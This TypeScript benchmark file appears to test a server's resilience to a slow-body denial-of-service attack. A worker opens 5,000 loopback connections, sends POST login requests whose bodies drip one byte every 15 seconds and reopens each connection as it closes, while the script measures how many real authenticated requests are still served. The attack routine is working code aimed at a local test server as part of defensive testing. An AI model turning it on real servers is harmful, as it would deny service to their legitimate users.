// Attack scenario "slowbodies": 5,000 connections from one address each start a request whose
// body never ends (one byte every 15 s), reopened as they are closed, against a server allowed
// 4,096 open files; meanwhile real requests (GET events, signed in) come from other addresses.
// Printed: the share of real requests served within 5 s, at rest and under the attack (target:
// 100 %), and how many slow bodies the server held.
import net from 'node:net';
import http from 'node:http';
import { performance } from 'node:perf_hooks';
import { isMainThread, parentPort, Worker, workerData } from 'node:worker_threads';
import { startAttackServer } from './attackServer';

const SLOW_BODIES = 5000;
const OPEN_FILES = 4096;
const REAL_REQUESTS = 200;
const ATTACK_ADDRESS = '127.0.0.1';
const REAL_ADDRESSES = ['127.0.0.2', '127.0.0.3', '127.0.0.4', '127.0.0.5'];
const REQUEST_TIMEOUT_MS = 5000;
const BYTE_EVERY_MS = 15_000;

interface AttackJob {
  job: 'slow-bodies';
  url: string;
  connections: number;
  seconds: number;
}

/** Keeps `connections` slow request bodies going, each reopened (after 50 ms) once closed. */
async function attack(job: AttackJob): Promise<void> {
  const { hostname, port } = new URL(job.url);
  const until = performance.now() + job.seconds * 1000;
  let open = 0;
  let closedByServer = 0;
  const sockets = new Set<net.Socket>();
  const one = () => {
    if (performance.now() >= until) return;
    const socket = net.connect({ host: hostname, port: Number(port), localAddress: ATTACK_ADDRESS });
    sockets.add(socket);
    let connected = false;
    let drip: NodeJS.Timeout | null = null;
    socket.on('connect', () => {
      connected = true;
      open += 1;
      socket.write(`POST /api/auth/login HTTP/1.1\r\nHost: ${hostname}:${port}\r\nContent-Type: application/json\r\nContent-Length: 100000\r\n\r\n{`);
      drip = setInterval(() => socket.write(' '), BYTE_EVERY_MS);
    });
    socket.on('data', () => undefined);
    socket.on('error', () => undefined);
    socket.on('close', () => {
      sockets.delete(socket);
      if (drip) clearInterval(drip);
      if (connected) open -= 1;
      closedByServer += 1;
      setTimeout(one, 50);
    });
  };
  // Opened in steps, as fast as the machine takes them.
  for (let i = 0; i < job.connections; i += 1) {
    one();
    if (i % 250 === 249) await new Promise((resolve) => setTimeout(resolve, 20));
  }
  const report = setInterval(() => parentPort?.postMessage({ open, closedByServer }), 250);
  await new Promise((resolve) => setTimeout(resolve, Math.max(0, until - performance.now())));
  clearInterval(report);
  for (const socket of sockets) socket.destroy();
}

function realRequest(url: string, token: string, localAddress: string): Promise<boolean> {
  return new Promise((resolve) => {
    const request = http.request(
      `${url}/api/events?showPublic=true`,
      { headers: { Authorization: `Bearer ${token}` }, localAddress, agent: false, timeout: REQUEST_TIMEOUT_MS },
      (response) => {
        response.resume();
        response.on('end', () => resolve(response.statusCode === 200));
        response.on('error', () => resolve(false));
      },
    );
    request.on('timeout', () => request.destroy(new Error('timed out')));
    request.on('error', () => resolve(false));
    request.end();
  });
}

async function realRequests(url: string, tokens: string[]): Promise<{ served: number; total: number }> {
  let served = 0;
  const deadline = performance.now() + 30_000;
  for (let start = 0; start < REAL_REQUESTS && performance.now() < deadline; start += 10) {
    const round = Array.from({ length: 10 }, (_, i) => start + i);
    served += (await Promise.all(round.map((n) => realRequest(url, tokens[n % tokens.length], REAL_ADDRESSES[n % REAL_ADDRESSES.length])))).filter(Boolean).length;
  }
  return { served, total: REAL_REQUESTS };
}

const percent = (part: number, total: number) => `${((100 * part) / total).toFixed(0)} %`;

export async function benchSlowBodies(): Promise<void> {
  const server = await startAttackServer({ accounts: 10, openFiles: OPEN_FILES });
  try {
    console.log(
      `Slow bodies: ${SLOW_BODIES} requests from ${ATTACK_ADDRESS} whose bodies never end (a byte every ${BYTE_EVERY_MS / 1000} s), reopened when closed, against a server with ${OPEN_FILES} open files; ${REAL_REQUESTS} real GET events from ${REAL_ADDRESSES.join(', ')}`,
    );
    const rest = await realRequests(server.url, server.tokens);
    const attacker = new Worker(`require('tsx/cjs'); require(${JSON.stringify(__filename)});`, { eval: true, workerData: { job: 'slow-bodies', url: server.url, connections: SLOW_BODIES, seconds: 40 } satisfies AttackJob });
    let latest = { open: 0, closedByServer: 0 };
    attacker.on('message', (message: typeof latest) => {
      latest = message;
    });
    const finished = new Promise((resolve) => attacker.once('exit', resolve));
    await new Promise((resolve) => setTimeout(resolve, 5000));
    const during = { ...latest };
    const attacked = await realRequests(server.url, server.tokens);
    const after = { ...latest };
    await attacker.terminate();
    await finished;
    console.log(`  real requests served within ${REQUEST_TIMEOUT_MS / 1000} s: ${percent(rest.served, rest.total)} at rest, ${percent(attacked.served, attacked.total)} under the attack (target 100 %)`);
    console.log(`  slow bodies connected when the real requests came: ${during.open}, at the end: ${after.open}; connections the server closed: ${after.closedByServer}`);
  } finally {
    await server.stop();
  }
}

if (!isMainThread && (workerData as { job?: string } | null)?.job === 'slow-bodies') {
  void attack(workerData as AttackJob);
}
